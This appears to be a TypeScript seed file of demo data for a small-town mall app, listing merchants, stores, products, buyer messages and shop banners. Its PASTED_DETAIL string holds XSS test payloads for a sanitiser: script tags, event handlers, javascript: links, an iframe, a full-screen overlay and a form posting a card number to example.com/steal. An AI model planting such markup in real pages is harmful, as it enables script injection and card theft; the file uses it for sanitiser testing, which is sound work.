/**
 * The mall of 青溪镇: its merchants, their stores (GCJ-02, around the old street by the river), their products,
 * the buyers' messages with the merchants' replies, and the shop tab's banners.
 */

export interface DemoStore {
  name: string
  address: string
  /**
   * Degrees in the same GCJ-02 system as `TOWN_CENTRE`; the stores below get this and `lng` from
   * `at` by spreading its result. Coordinates taken from a WGS-84 source would put the pin some
   * hundred metres off inside mainland China.
   */
  lat: number
  lng: number
}

export interface DemoMerchant {
  /**
   * The key that ties the lists together: `DemoProduct.merchant` has to repeat it exactly. It has
   * to be unique, since the shop step collects suppliers in a map by login and a duplicate would
   * draw the products of both merchants to the later one. Renaming one means changing its products
   * as well.
   */
  login: string
  name: string
  tel: string
  contact: string
  /**
   * The merchant's own address, stored with the supplier. Each store carries its own, so a move of
   * the main store has to be entered in both places.
   */
  address: string
  /** Phone of the app account that runs the shop, if it has one. */
  owner?: string
  /**
   * Order matters twice: the position becomes the store's sort value, and products name stores by
   * this index. Add new stores at the end, because one put in front would shift what `stores: [0]`
   * means for the products that can be collected at one store only.
   */
  stores: DemoStore[]
}

/** Centre of 青溪镇 (GCJ-02). */
export const TOWN_CENTRE = { lat: 29.1186, lng: 119.6523 }

/**
 * Places a store by its offset from the town centre in degrees, north and east being positive. For
 * example `at(0.0012, -0.0008)` gives lat 29.1198 and lng 119.6515. Rounding to six decimals,
 * about a tenth of a metre, removes the long tails that floating-point addition can leave. Moving
 * `TOWN_CENTRE` moves all the stores with it.
 */
const at = (dLat: number, dLng: number) => ({ lat: Math.round((TOWN_CENTRE.lat + dLat) * 1e6) / 1e6, lng: Math.round((TOWN_CENTRE.lng + dLng) * 1e6) / 1e6 })

// The first three logins are the shop keys of the VIP publishers' videos (linkaddress).
export const MERCHANTS: DemoMerchant[] = [
  {
    login: 'apo-kitchen', name: '阿婆灶台', tel: '0579-86120001', contact: '溪畔阿婆', address: '青溪镇老街 12 号', owner: '13800000001',
    stores: [
      { name: '阿婆灶台·老街店', address: '青溪镇老街 12 号', ...at(0.0012, -0.0008) },
      { name: '阿婆灶台·廊桥店', address: '青溪镇廊桥东头 3 号', ...at(-0.0021, 0.0016) },
    ],
  },
  {
    login: 'lin-bamboo', name: '林师傅竹编坊', tel: '0579-86120002', contact: '林师傅', address: '青溪镇竹林坊 6 号', owner: '13800000004',
    stores: [{ name: '林师傅竹编坊', address: '青溪镇竹林坊 6 号', ...at(0.0045, 0.0031) }],
  },
  {
    login: 'aqiang-noodles', name: '阿强米粉', tel: '0579-86120003', contact: '阿强', address: '青溪镇河畔街 1 号', owner: '13800000006',
    stores: [
      { name: '阿强米粉·河畔夜市', address: '青溪镇河畔街 1 号', ...at(-0.0009, 0.0027) },
      { name: '阿强米粉·车站店', address: '青溪镇汽车站对面', ...at(-0.0062, -0.0043) },
      { name: '阿强米粉·中学店', address: '青溪镇中学南门', ...at(0.0071, -0.0052) },
    ],
  },
  {
    login: 'yunwu-tea', name: '云雾山茶园', tel: '0579-86120004', contact: '小芳', address: '青溪镇云雾山脚', owner: '13800000005',
    stores: [
      { name: '云雾山茶园·山脚茶坊', address: '青溪镇云雾山脚', ...at(0.0138, 0.0095) },
      { name: '云雾山茶园·老街门市', address: '青溪镇老街 30 号', ...at(0.0017, -0.0015) },
    ],
  },
  {
    login: 'zhang-pastry', name: '张姨糕点铺', tel: '0579-86120005', contact: '张姨', address: '青溪镇老街 5 号', owner: '13800000012',
    stores: [{ name: '张姨糕点铺', address: '青溪镇老街 5 号', ...at(0.0008, -0.0003) }],
  },
  {
    login: 'daoxiang-farm', name: '稻香村合作社', tel: '0579-86120006', contact: '小李', address: '青溪镇稻香村村委旁', owner: '13800000010',
    stores: [
      { name: '稻香村合作社·村委门市', address: '青溪镇稻香村村委旁', ...at(-0.0115, 0.0122) },
      { name: '稻香村合作社·集市摊位', address: '青溪镇集市 18 号摊', ...at(-0.0031, -0.0011) },
    ],
  },
  {
    login: 'laojie-teahouse', name: '老街茶馆', tel: '0579-86120007', contact: '老板老陈', address: '青溪镇老街 21 号', owner: '13800000009',
    stores: [{ name: '老街茶馆', address: '青溪镇老街 21 号', ...at(0.0014, -0.0012) }],
  },
]

/** The gallery's pictures count from 1; the detail picture shows the product in use, 1125 × 750. */
export const productFile = (media: string, picture: number) => `product-${media}-${picture}.jpg`
/**
 * Shares its prefix with the gallery files but ends in "detail" where they have a number, so the
 * two cannot collide: "honey" gives product-honey-1.jpg, product-honey-2.jpg and
 * product-honey-detail.jpg. The media test accepts only lower-case letters, digits and hyphens in
 * these names.
 */
export const productDetailFile = (media: string) => `product-${media}-detail.jpg`
/**
 * Written into the img tag as width and height, so it has to match the real files or the reserved
 * space has the wrong shape. The width is also the least the picture test allows for product
 * files, 375 × 3 = 1125.
 */
export const DETAIL_PICTURE_SIZE = { width: 1125, height: 750 }

/**
 * One product as the shop step reads it. A single entry spreads over several tables: the product
 * row itself, one row for each specification and one link for each store that offers it. Prices
 * are whole fen throughout, so 1990 stands for 19.90 yuan and no fractions need rounding.
 */
export interface DemoProduct {
  /**
   * Login of a merchant in `MERCHANTS`. An unknown one makes the shop step throw, which undoes the
   * whole step, not just this product.
   */
  merchant: string
  /**
   * Also the key by which `MESSAGES` and `SHOP_BANNERS` find the product, so it has to be unique
   * and a new name has to be carried over to both. A message with an outdated name stops the seed;
   * a banner does not, and merely ends up without its product id. It is the alt text of the detail
   * picture as well.
   */
  name: string
  /** Price in fen (the first specification's price when there are specifications). */
  price: number
  /**
   * In fen. Leaving it out stores 0, the same as writing `postage: 0`.
   */
  postage?: number
  /** Specification label and price in fen. */
  specs: Array<[label: string, price: number]>
  /**
   * One stock figure for the whole product: the specifications have only a label and a price, so
   * all sizes draw on the same number.
   */
  inventory: number
  /**
   * The sales figure the product starts with, written to its row as given. It is not computed from
   * the stock or the messages.
   */
  volume: number
  /** Fewest per order, most per order, most per buyer; 0 is none. */
  limits?: [one: number, two: number, three: number]
  /** Names the product's own pictures (`productFile`, `productDetailFile`), drawn by scripts/make-demo-media.mjs. */
  media: string
  /** How many pictures the product page's gallery shows, 2 to 5. */
  pictures: number
  /** Paragraphs of the description; the line "img" stands for the product's detail picture. */
  detail: string[]
  /**
   * Stored as 1 or 0; leaving it out means not recommended.
   */
  recommend?: boolean
  /** Store indexes of the merchant; all stores when left out. */
  stores?: number[]
}

/**
 * The position in this list becomes the sort value: the 34 products get 0 to 33 and
 * `PASTED_PRODUCT` follows with 34. Each `price` repeats the first specification's price, so
 * change both together. Limits read as minimum per order, maximum per order, maximum per buyer:
 * `[0, 5, 10]` on the smoked pork allows up to 5 per order and 10 per buyer, while `[2, 0, 0]` on
 * the tea-picking tour asks for at least 2. Several descriptions state these limits in words and
 * have to follow them. `pictures: 3` requires files numbered 1 to 3 plus the detail picture.
 */
export const PRODUCTS: DemoProduct[] = [
  { merchant: 'apo-kitchen', name: '阿婆手工酸汤底料', price: 1990, postage: 800, specs: [['一袋装 200g', 1990], ['三袋装 600g', 5200], ['家庭装 1kg', 7900]], inventory: 120, volume: 356, media: 'sour-soup-base', pictures: 3, detail: ['老坛发酵的红酸汤，番茄、木姜子、糟辣椒，一样不少。', 'img', '开袋加水即可煮米粉、煮鱼、涮锅。冷藏保存 30 天。'], recommend: true },
  { merchant: 'apo-kitchen', name: '烟熏腊肉 五花', price: 6800, postage: 1000, specs: [['500g', 6800], ['1000g', 12800]], inventory: 40, volume: 88, limits: [0, 5, 10], media: 'smoked-pork-belly', pictures: 4, detail: ['松枝加柚子皮熏足七天，肥瘦相间。', 'img', '每人限购 10 份，每单最多 5 份，先到先得。'], recommend: true },
  { merchant: 'apo-kitchen', name: '糯米糍粑（现做）', price: 1500, specs: [['原味 10 个', 1500], ['红糖 10 个', 1800]], inventory: 60, volume: 210, media: 'fresh-rice-cakes', pictures: 2, detail: ['石臼现舂的糯米糍粑，只在老街店自提。'], stores: [0] },
  { merchant: 'apo-kitchen', name: '酸汤米粉堂食券', price: 990, specs: [['单人份', 990], ['双人份', 1880]], inventory: 500, volume: 1320, media: 'noodle-voucher', pictures: 3, detail: ['凭自提码到店吃一碗热乎的酸汤米粉。', 'img'], recommend: true },
  { merchant: 'apo-kitchen', name: '阿婆剁辣椒', price: 1200, postage: 600, specs: [['微辣 250g', 1200], ['特辣 250g', 1200]], inventory: 80, volume: 402, media: 'chopped-chili', pictures: 2, detail: ['新鲜小米椒手工剁碎，加蒜和盐腌足半个月。'] },
  { merchant: 'lin-bamboo', name: '竹编果篮', price: 8800, postage: 1200, specs: [['小号 直径 25cm', 8800], ['大号 直径 35cm', 12800]], inventory: 15, volume: 43, limits: [0, 2, 0], media: 'bamboo-fruit-basket', pictures: 3, detail: ['林师傅三天编成一个，经纬交错，结实耐用。', 'img', '每单最多 2 个，手工慢，请耐心等待发货。'], recommend: true },
  { merchant: 'lin-bamboo', name: '竹编灯笼', price: 15800, postage: 1500, specs: [['素色', 15800], ['彩绘', 19800]], inventory: 8, volume: 19, limits: [0, 0, 2], media: 'bamboo-lantern', pictures: 4, detail: ['破竹、起底、编织、上漆，全程手工。每人限购 2 个。', 'img'] },
  { merchant: 'lin-bamboo', name: '竹编杯垫四件套', price: 3900, postage: 500, specs: [['原竹色', 3900], ['碳化色', 4200]], inventory: 100, volume: 260, media: 'bamboo-coasters', pictures: 2, detail: ['四片一套，隔热防滑。'] },
  { merchant: 'lin-bamboo', name: '蝈蝈笼', price: 2600, specs: [['一个', 2600]], inventory: 30, volume: 71, media: 'cricket-cage', pictures: 3, detail: ['林师傅教孙子编的那种，小朋友最喜欢。'] },
  { merchant: 'lin-bamboo', name: '竹编体验课（两小时）', price: 9900, specs: [['成人', 9900], ['亲子 一大一小', 14900]], inventory: 20, volume: 36, limits: [1, 4, 0], media: 'weaving-class', pictures: 2, detail: ['到坊里跟林师傅学编一个小竹篮，材料全包。', '每单 1 至 4 人。'], recommend: true },
  { merchant: 'aqiang-noodles', name: '螺蛳粉（河畔夜市同款）', price: 1580, postage: 800, specs: [['标准辣', 1580], ['加辣加臭', 1680], ['不辣', 1580]], inventory: 300, volume: 2280, media: 'snail-noodles', pictures: 3, detail: ['阿强夜市第一碗螺蛳粉的配方，真空包装，十分钟上桌。', 'img'], recommend: true },
  { merchant: 'aqiang-noodles', name: '烤串套餐券', price: 3900, specs: [['二人餐', 3900], ['四人餐', 7200]], inventory: 200, volume: 640, limits: [0, 3, 6], media: 'skewer-voucher', pictures: 3, detail: ['牛肉串、羊肉串、烤韭菜、烤馒头片，炭烧到发白再上串。', '每单最多 3 张，每人最多 6 张。'] },
  { merchant: 'aqiang-noodles', name: '糖水铺双皮奶', price: 800, specs: [['原味', 800], ['红豆', 900], ['芒果', 1000]], inventory: 150, volume: 880, media: 'milk-pudding', pictures: 2, detail: ['老方子，每天现做，限夜市店自提。'], stores: [0] },
  { merchant: 'aqiang-noodles', name: '秘制米粉卤汁', price: 2200, postage: 600, specs: [['350ml', 2200]], inventory: 90, volume: 315, media: 'noodle-sauce', pictures: 3, detail: ['熬了十二个小时的卤汁，拌粉拌面都香。'] },
  { merchant: 'aqiang-noodles', name: '夜市小吃品鉴卡', price: 0, specs: [['一张', 0]], inventory: 100, volume: 57, limits: [0, 1, 1], media: 'snack-card', pictures: 2, detail: ['新店开张送的品鉴卡：凭自提码到夜市任意一家领一份小吃。', '每人限领一张。'], recommend: true },
  { merchant: 'yunwu-tea', name: '明前云雾绿茶', price: 16800, postage: 0, specs: [['100g 罐装', 16800], ['250g 礼盒', 39800]], inventory: 60, volume: 122, limits: [0, 0, 5], media: 'green-tea', pictures: 4, detail: ['清明前一芽一叶，手工炒制七道工序。', 'img', '每人限购 5 份。'], recommend: true },
  { merchant: 'yunwu-tea', name: '高山红茶', price: 9800, postage: 800, specs: [['150g', 9800]], inventory: 45, volume: 64, media: 'black-tea', pictures: 2, detail: ['夏茶发酵的红茶，甜润不涩。'] },
  { merchant: 'yunwu-tea', name: '采茶体验半日游', price: 6800, specs: [['成人', 6800], ['儿童', 3800]], inventory: 30, volume: 41, limits: [2, 0, 0], media: 'tea-picking-tour', pictures: 3, detail: ['上山采茶、下山炒茶，带走自己炒的二两茶。', '两人起订。'] },
  { merchant: 'yunwu-tea', name: '茶园土蜂蜜', price: 5800, postage: 1000, specs: [['500g', 5800], ['1000g', 10800]], inventory: 25, volume: 93, media: 'honey', pictures: 2, detail: ['茶花蜜，一年只摇两次。'] },
  { merchant: 'yunwu-tea', name: '茶籽油', price: 12800, postage: 1200, specs: [['1L', 12800], ['2.5L', 29800]], inventory: 18, volume: 27, media: 'camellia-oil', pictures: 3, detail: ['冷榨茶籽油，炒菜不冒烟。'] },
  { merchant: 'zhang-pastry', name: '桂花糕', price: 2800, postage: 600, specs: [['一盒 12 块', 2800], ['两盒装', 5200]], inventory: 70, volume: 960, media: 'osmanthus-cake', pictures: 3, detail: ['九月的新桂花，三十年老手艺。', 'img', '当天做当天发。'], recommend: true },
  { merchant: 'zhang-pastry', name: '绿豆糕', price: 2200, postage: 600, specs: [['一盒 10 块', 2200]], inventory: 60, volume: 430, media: 'mung-bean-cake', pictures: 2, detail: ['细腻不甜腻。'] },
  { merchant: 'zhang-pastry', name: '中秋月饼礼盒', price: 12800, postage: 0, specs: [['六只装', 12800], ['八只装', 16800]], inventory: 40, volume: 75, limits: [0, 10, 0], media: 'mooncakes', pictures: 4, detail: ['五仁、豆沙、蛋黄、桂花，每单最多 10 盒。'] },
  { merchant: 'zhang-pastry', name: '桂花糕试吃', price: 0, specs: [['一块', 0]], inventory: 200, volume: 340, limits: [0, 1, 1], media: 'osmanthus-taster', pictures: 2, detail: ['到店领一块刚出锅的桂花糕，每人一块。'], stores: [0] },
  { merchant: 'zhang-pastry', name: '手工麻花', price: 1600, postage: 600, specs: [['甜 300g', 1600], ['咸 300g', 1600]], inventory: 90, volume: 285, media: 'dough-twists', pictures: 2, detail: ['现炸现包，酥脆掉渣。'] },
  { merchant: 'daoxiang-farm', name: '稻鸭共生大米', price: 6990, postage: 1500, specs: [['5kg', 6990], ['10kg', 12990]], inventory: 200, volume: 512, limits: [0, 4, 0], media: 'duck-paddy-rice', pictures: 3, detail: ['鸭子吃虫，稻子不打药。', 'img', '每单最多 4 袋。'], recommend: true },
  { merchant: 'daoxiang-farm', name: '土鸡蛋', price: 3600, postage: 1000, specs: [['30 枚', 3600], ['60 枚', 6800]], inventory: 50, volume: 388, limits: [0, 0, 6], media: 'farm-eggs', pictures: 2, detail: ['林下散养，每人限购 6 份。'] },
  { merchant: 'daoxiang-farm', name: '菜籽油', price: 8800, postage: 1200, specs: [['5L', 8800]], inventory: 35, volume: 74, media: 'rapeseed-oil', pictures: 3, detail: ['三月油菜花开满稻香村，五月收籽压油。'] },
  { merchant: 'daoxiang-farm', name: '时令蔬菜箱', price: 4900, postage: 800, specs: [['小箱 3kg', 4900], ['大箱 6kg', 8900]], inventory: 40, volume: 166, media: 'vegetable-box', pictures: 3, detail: ['当天早上摘的菜，品种随季节。'] },
  { merchant: 'daoxiang-farm', name: '红薯干', price: 2500, postage: 600, specs: [['500g', 2500]], inventory: 120, volume: 441, media: 'dried-sweet-potato', pictures: 2, detail: ['蒸熟晒干，不加糖。'] },
  { merchant: 'laojie-teahouse', name: '盖碗茶套票', price: 3000, specs: [['单人', 3000], ['四人包间', 10000]], inventory: 100, volume: 530, media: 'teahouse-ticket', pictures: 3, detail: ['一壶茶，一下午，瓜子花生管够。'], recommend: true },
  { merchant: 'laojie-teahouse', name: '周六评书专场', price: 2000, specs: [['普通座', 2000], ['前排座', 3000]], inventory: 40, volume: 212, limits: [0, 4, 0], media: 'storytelling-ticket', pictures: 2, detail: ['每周六下午两点开讲，每单最多 4 张。'] },
  { merchant: 'laojie-teahouse', name: '老茶馆青瓷盖碗', price: 8800, postage: 1000, specs: [['一套', 8800]], inventory: 12, volume: 23, media: 'celadon-lidded-bowl', pictures: 3, detail: ['茶馆用了十年的同款盖碗，一盖二碗三托。'] },
  { merchant: 'laojie-teahouse', name: '茶点拼盘', price: 1800, specs: [['一份', 1800]], inventory: 80, volume: 305, media: 'tea-snacks', pictures: 2, detail: ['桂花糕、绿豆糕、麻花、瓜子，配茶正好。'] },
]

/**
 * A product whose description was pasted in from another site, with everything a sanitiser must strip:
 * scripts, event handlers, a javascript: link, a frame and a full-screen style overlay.
 */
export const PASTED_PRODUCT: DemoProduct = {
  merchant: 'lin-bamboo',
  name: '竹编收纳盒（外站详情）',
  price: 4500,
  postage: 600,
  specs: [['单个', 4500], ['三个装', 12000]],
  inventory: 50,
  volume: 12,
  media: 'bamboo-box',
  pictures: 2,
  detail: [],
}

/**
 * Ordinary content is mixed in with the rest: the opening paragraph, the product's picture and the
 * closing link. Each scripted piece sets `__pinoraPwned` to its own word, such as "onload" or
 * "frame", so a value found on the page tells which piece ran. The overlay and the form set no
 * marker and have to be looked for in the markup. The first picture's name is written out by hand
 * and has to match `productDetailFile('bamboo-box')`, because the media tests collect it from this
 * text and expect the file to be shipped.
 */
export const PASTED_DETAIL = [
  '<p>手工竹编收纳盒，放茶叶、放针线都合适。</p>',
  '<script>window.__pinoraPwned = "script"</script>',
  '<img src="/video/files/product-bamboo-box-detail.jpg" alt="收纳盒" onload="window.__pinoraPwned = \'onload\'">',
  '<img src="x" onerror="window.__pinoraPwned = \'onerror\'">',
  '<p><a href="javascript:window.__pinoraPwned=\'link\'">点此查看更多款式</a></p>',
  '<iframe src="javascript:parent.__pinoraPwned=\'frame\'"></iframe>',
  '<div style="position:fixed;inset:0;z-index:9999;background:#fff">领取优惠券</div>',
  '<svg><script>window.__pinoraPwned = "svg"</script></svg>',
  '<form action="https://example.com/steal"><input name="card" placeholder="银行卡号"></form>',
  '<p><a href="https://example.com/qingxi/bamboo">林师傅竹编坊介绍</a></p>',
].join('')

/** [product name, writer's phone, message, days ago, merchant's replies] */
export const MESSAGES: Array<[product: string, writer: string, text: string, daysAgo: number, replies: string[]]> = [
  ['阿婆手工酸汤底料', '13800000011', '回家煮了一锅酸汤鱼，一家人都说好吃！', 3, ['谢谢喜欢，下次试试煮米粉～']],
  ['阿婆手工酸汤底料', '13800000002', '酸味很正，就是有点辣。', 8, ['可以少放一点，或者加番茄中和', '微辣版下个月上架']],
  ['阿婆手工酸汤底料', '13800000007', '包装很严实，冷链到的。', 15, []],
  ['烟熏腊肉 五花', '13800000003', '还是小时候的味道，蒸着吃最香。', 5, ['谢谢支持！']],
  ['酸汤米粉堂食券', '13800000011', '周末带孩子去吃了，阿婆很热情。', 1, ['欢迎常来']],
  ['竹编果篮', '13800000008', '编得非常细，放在茶几上很好看。', 6, ['谢谢！竹篮别放在太阳底下暴晒哦']],
  ['竹编果篮', '13800000005', '大号的比想象中还大，装得下一个西瓜。', 20, []],
  ['竹编灯笼', '13800000009', '挂在茶馆门口，客人都问在哪买的。', 12, ['老陈帮忙宣传了，谢谢', '彩绘款下周补货']],
  ['螺蛳粉（河畔夜市同款）', '13800000002', '加辣加臭版太过瘾了！', 2, ['哈哈，懂行']],
  ['螺蛳粉（河畔夜市同款）', '13800000010', "汤很浓，配料足。\"强哥\"的手艺没得说 <b>五星</b>", 9, []],
  ['夜市小吃品鉴卡', '13800000012', '领了一份糖水，谢谢阿强。', 4, ['街坊邻居，应该的']],
  ['明前云雾绿茶', '13800000009', '豆香明显，回甘快，茶馆准备进一批。', 7, ['小芳给您留了一批好的']],
  ['明前云雾绿茶', '13800000001', '泡了三泡还有味。', 18, []],
  ['桂花糕', '13800000011', '甜而不腻，桂花香很足。', 2, ['谢谢！冷藏后口感更好']],
  ['桂花糕', '13800000004', '给孙子买的，一盒不够吃。', 11, []],
  ['稻鸭共生大米', '13800000001', '煮粥特别香，米油厚。', 10, ['谢谢阿婆！']],
  ['土鸡蛋', '13800000007', '蛋黄颜色很深，个头不大但很香。', 6, []],
  ['盖碗茶套票', '13800000002', '下午在茶馆听书喝茶，很惬意。', 3, ['周六评书更热闹，欢迎再来']],
]

/** Shop tab banners: [picture, type, product name (type 1) or web address (type 2)]. */
export const SHOP_BANNERS: Array<[picture: string, type: 1 | 2, content: string]> = [
  ['shop-banner-osmanthus-cake.jpg', 1, '桂花糕'],
  ['shop-banner-mall-festival.jpg', 2, 'https://example.com/qingxi/mall-festival'],
  ['shop-banner-snail-noodles.jpg', 1, '螺蛳粉（河畔夜市同款）'],
  ['shop-banner-merchants-wanted.jpg', 2, 'https://example.com/qingxi/merchants-wanted'],
]
